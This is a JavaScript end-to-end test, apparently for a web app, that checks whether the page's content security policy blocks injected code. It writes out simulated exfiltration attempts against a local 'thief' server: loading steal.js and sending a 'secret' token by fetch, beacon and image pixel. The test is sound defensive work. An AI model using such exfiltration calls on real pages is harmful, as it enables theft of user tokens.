import { createServer } from 'node:http';

import { byTestId, openHome } from '../lib/app-steps.mjs';

// A script that gets into the page runs nothing and sends nothing: the page's content policy
// refuses inline and outside scripts and eval, and requests to hosts the app does not use, while
// the app itself runs under it (every other spec fails on anything the policy blocks).

/** A live server of another origin that counts what reaches it, as a thief's would. */
function thief() {
  const hits = [];
  const server = createServer((req, res) => {
    hits.push(req.url);
    res.writeHead(200, { 'Content-Type': 'text/javascript', 'Access-Control-Allow-Origin': '*' });
    res.end('window.__stolen = true;');
  });
  return new Promise((ok) =>
    server.listen(0, '127.0.0.1', () =>
      ok({
        url: `http://127.0.0.1:${server.address().port}`,
        hits,
        close: () => new Promise((done) => server.close(() => done())),
      }),
    ),
  );
}

async function waitFor(what, check, timeout = 15000) {
  const until = Date.now() + timeout;
  for (;;) {
    const value = await check();
    if (value) return value;
    if (Date.now() > until) throw new Error(`timed out waiting for ${what}`);
    await new Promise((ok) => setTimeout(ok, 200));
  }
}

export default async function contentPolicy({ page, appUrl, backendUrl, policy, log, shot }) {
  const outside = await thief();
  try {
    await openHome(page, appUrl);

    const meta = await page.evaluate(
      () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content ?? null,
    );
    if (!meta) throw new Error('the page carries no content policy');
    const directives = Object.fromEntries(
      meta.split(';').map((d) => {
        const [name, ...sources] = d.trim().split(/\s+/);
        return [name, sources];
      }),
    );
    const scripts = directives['script-src'] ?? [];
    if (scripts.some((s) => s === "'unsafe-inline'" || s === "'unsafe-eval'" || s === '*'))
      throw new Error(`scripts are not limited to the app's own: ${scripts.join(' ')}`);
    // The suite's static server swaps this test's own backend in, so the policy names that one.
    const backend = new URL(backendUrl).origin;
    if (!directives['connect-src']?.includes(backend))
      throw new Error(`the policy does not name this run's backend ${backend}: ${meta}`);
    log('the page carries a policy that names its own backend');

    // What a script that got in would try: run code of its own, then send the token away.
    const outcome = await page.evaluate(async (thiefUrl) => {
      const result = {};
      const inline = document.createElement('script');
      inline.textContent = 'window.__inline = true;';
      document.body.append(inline);
      result.inline = window.__inline === true;

      await new Promise((done) => {
        const loaded = document.createElement('script');
        loaded.src = `${thiefUrl}/steal.js`;
        loaded.onload = done;
        loaded.onerror = done;
        document.body.append(loaded);
      });
      result.outsideScript = window.__stolen === true;

      try {
        result.eval = window.eval('1 + 1') === 2;
      } catch {
        result.eval = false;
      }
      try {
        result.newFunction = new Function('return 2')() === 2;
      } catch {
        result.newFunction = false;
      }
      try {
        await fetch(`${thiefUrl}/token?t=secret`, { mode: 'no-cors' });
        result.fetch = true;
      } catch {
        result.fetch = false;
      }
      result.beacon = navigator.sendBeacon(`${thiefUrl}/beacon`, 'secret');
      await new Promise((done) => {
        const img = new Image();
        img.onload = done;
        img.onerror = done;
        img.src = `${thiefUrl}/pixel?t=secret`;
      });
      return result;
    }, outside.url);
    const ran = Object.entries(outcome).filter(([what, did]) => did && what !== 'beacon');
    if (ran.length) throw new Error(`the page let through: ${ran.map(([w]) => w).join(', ')}`);

    // Each attempt is reported as a violation, and none reached the thief.
    const wanted = ['script-src-elem', 'script-src', 'connect-src', 'img-src'];
    const seen = new Set();
    await waitFor(`violations of ${wanted.join(', ')}`, () => {
      for (const v of policy.take()) seen.add(v.directive);
      return wanted.every((d) => seen.has(d));
    });
    await new Promise((ok) => setTimeout(ok, 500));
    policy.take();
    if (outside.hits.length) throw new Error(`the thief was reached: ${outside.hits.join(', ')}`);
    log('inline and outside scripts, eval and outside requests are refused and reported');

    // The app's own wasm runs under it: the FM button's vector animation draws.
    await waitFor('the FM animation to draw', () =>
      page.evaluate(() => {
        const canvas = document.querySelector('[data-testid="fm-icon"] canvas');
        const g = canvas?.width ? canvas.getContext('2d') : null;
        if (!g) return false;
        const { data } = g.getImageData(0, 0, canvas.width, canvas.height);
        for (let i = 3; i < data.length; i += 4) if (data[i]) return true;
        return false;
      }),
    );
    await byTestId(page, 'index-search-bar').waitFor();
    await shot('home');
    log('the app’s wasm animation draws under the policy');
  } finally {
    await outside.close();
  }
}
